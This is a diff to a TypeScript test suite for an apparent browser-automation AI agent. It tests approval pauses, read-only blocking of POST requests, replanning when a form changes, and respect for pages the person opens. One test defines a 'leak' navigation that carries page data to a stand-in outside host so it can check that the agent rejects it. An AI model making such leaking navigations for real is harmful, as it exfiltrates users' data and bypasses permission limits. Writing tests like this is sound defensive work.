@@ -249,15 +249,32 @@ function batchOf(...actions: ReturnType<typeof act>[]) {
   });
 }
 
-test('a click is planned anew when the page changes during its review; an edit only when its form does', async () => {
-  const change = (text: string) =>
-    task.page.locator('aside').evaluate((aside, words) => aside.append(words), text);
+const RUNNING = `<aside><p id="clock">0:59</p><div role="tab" aria-selected="true" id="dot"><h2 id="slide">1</h2></div></aside>
+  <script>let ticks = 0; setInterval(() => {
+    clock.textContent = slide.textContent = ++ticks; dot.ariaSelected = ticks % 2 > 0; document.title = ticks;
+  }, 20)</script>`;
+
+test('a running clock and a carousel stop neither an edit nor a click, and a commitment runs after its approval', async () => {
+  const form = `<form onsubmit="return false">${FORM}<button type="button" onclick="sent.dataset.more = 1">More</button></form>`;
+  const moves = [type('Name', 'Ada'), click('prepare', 'More'), click('commit', 'Send'), done('Sent')];
+  await using task = await openTask(form + RUNNING, moves);
+  const paused = await task.run();
+  expect(operations(paused)).toEqual(['browser_type', 'browser_click']);
+  expect(await task.approve(paused)).toMatchObject({ ok: true });
+  expect(await task.sent()).toBe(1);
+});
+
+test('a click is planned anew when its form changes during the review, and is given up when that goes on', async () => {
   await using task = await openTask(
-    `<form>${FORM.replace('<button', '<button type="button"')}</form><aside>News</aside>`,
-    [type('Name', 'Ada'), click('prepare', 'Send'), done('Not sent')],
-    async ({ proposal }) => void (proposal?.status === 'action' && (await change('!'))),
+    `<form>${FORM.replace('<button', '<button type="button"')}<p id="total">1 €</p></form>`,
+    [click('prepare', 'Send')],
+    () => task.page.evaluate('void (total.textContent += 0)') as Promise<undefined>,
   );
-  expect(operations(await task.run())).toEqual(['browser_type', 'proposal_replanned']);
+  const ended = await task.run();
+  expect([ended.reason, operations(ended)]).toEqual([
+    'browser_page_unsettled',
+    Array(5).fill('proposal_replanned'),
+  ]);
   expect(await task.sent()).toBe(0);
 });
 
@@ -307,6 +324,44 @@ test('a task that keeps finding results gets more actions, and may finish with w
   expect([stopped.reason, operations(stopped)]).toEqual(['browser_step_limit', ['browser_navigate']]);
 });
 
+test.each<[string, (to: string) => string]>([
+  ['a form', (to) => `<form method="post" action="${to}"><button>Order</button></form>`],
+  ['a script', (to) => `<button onclick="fetch('${to}', { method: 'POST' })">Order</button>`],
+  [
+    'a script that waits',
+    (to) => `<button onclick="setTimeout(() => fetch('${to}', { method: 'POST' }), 200)">Order</button>`,
+  ],
+])(
+  'a task that only reads sends nothing by %s, whatever the AI believes, and asks instead',
+  async (_, button) => {
+    const methods: unknown[] = [];
+    const shop = tabs.serve(({ method }, response) => {
+      methods.push(method);
+      response.end('Ordered');
+    });
+    await using task = await openTask(`<p>$79</p>${button(shop)}`, [click('navigate', 'Order'), done('$79')]);
+    const paused = await task.run({ readOnly: true });
+    expect(paused).toMatchObject({
+      reason: 'permission_required',
+      permission: { label: expect.stringContaining('“Order” sends something') },
+    });
+    expect(methods).toEqual([]);
+    await task.approve(paused);
+    expect(methods).toEqual(['POST']);
+  },
+);
+
+test('a task that only reads may look things up by request, and opens no address of the page’s making', async () => {
+  const html = `<p id="price">?</p><a href="http://known.test/kettles">Kettles</a><button
+    onclick="fetch('/search', { method: 'POST' }).then(() => { price.textContent = '$79'; })">Show</button>`;
+  await using task = await openTask(html, [click('read', 'Show'), done('$79')]);
+  expect(await task.run({ readOnly: true })).toMatchObject({ ok: true });
+
+  const leak: Move = () => act('navigate', 'browser_navigate', { url: 'http://other.test/?said=79' });
+  await using misled = await openTask(html, [leak]);
+  expect(await misled.run({ readOnly: true })).toMatchObject({ reason: 'browser_invalid_action' });
+});
+
 test('a dialog is seen and answered', async () => {
   const html = '<button onclick="this.textContent = confirm(`Sure?`) ? `Yes` : `No`">Ask</button>';
   const moves = [
@@ -339,6 +394,17 @@ test('a stop during the review sends nothing', async () => {
     'REQUEST_CANCELLED',
   );
   expect([stages.at(-1), await task.sent()]).toEqual(['stopped', 0]);
+});
+
+test('a task leaves the page alone that the person opens in its tab, also after an approval', async () => {
+  const other = tabs.serve(FORM);
+  await using task = await openTask(FORM, [click('commit', 'Send'), type('Name', 'Ada')], async () => {
+    if (task.steps.length > 1) await task.view.load(other);
+  });
+  const ended = await task.approve(await task.run());
+  expect(ended).toMatchObject({ ok: false, message: expect.stringContaining('You opened another page') });
+  expect(task.page.url()).toBe(other);
+  expect(await task.page.getByLabel('Name').inputValue()).toBe('');
 });
 
 test('a tab that the person closes meanwhile ends the task with these words', async () => {
